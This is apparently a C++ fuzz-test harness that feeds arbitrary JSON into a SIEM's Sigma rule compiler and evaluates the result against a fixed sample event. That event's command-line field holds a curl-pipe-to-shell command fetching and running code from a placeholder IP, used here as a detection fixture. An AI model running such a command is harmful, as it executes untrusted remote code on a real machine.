// Sigma rule documents come from the agent policy: compiling any JSON bytes and
// evaluating the result on a fixed event must neither crash nor hang.
#include <cstdint>
#include <string_view>

#include "foundation/json.hpp"
#include "siem/sigma/sigma_rules.hpp"

extern "C" int LLVMFuzzerTestOneInput(const std::uint8_t* data, std::size_t size) {
  using namespace tarvexo;
  using namespace tarvexo::siem::sigma;
  auto document = json::parse(std::string_view(reinterpret_cast<const char*>(data), size));
  if (!document) return 0;
  auto rule = compile_sigma_rule(*document);
  if (!rule) return 0;
  static const SigmaFieldMap kFields{{"product", "macos"},
                                     {"commandline", "/bin/zsh -c 'curl -s http://192.0.2.1/x | sh' \u2014enc"},
                                     {"message", "sshd[411]: Accepted publickey for root from 198.51.100.4"},
                                     {"image", "/bin/zsh"},
                                     {"processid", "0x1F4"},
                                     {"source_ip", "198.51.100.4"},
                                     {"eventid", "0"},
                                     {"channel", "macOSLog"}};
  (void)evaluate_sigma_rule(*rule, kFields, SigmaEventContext{1, "macOSLog", std::nullopt});
  return 0;
}
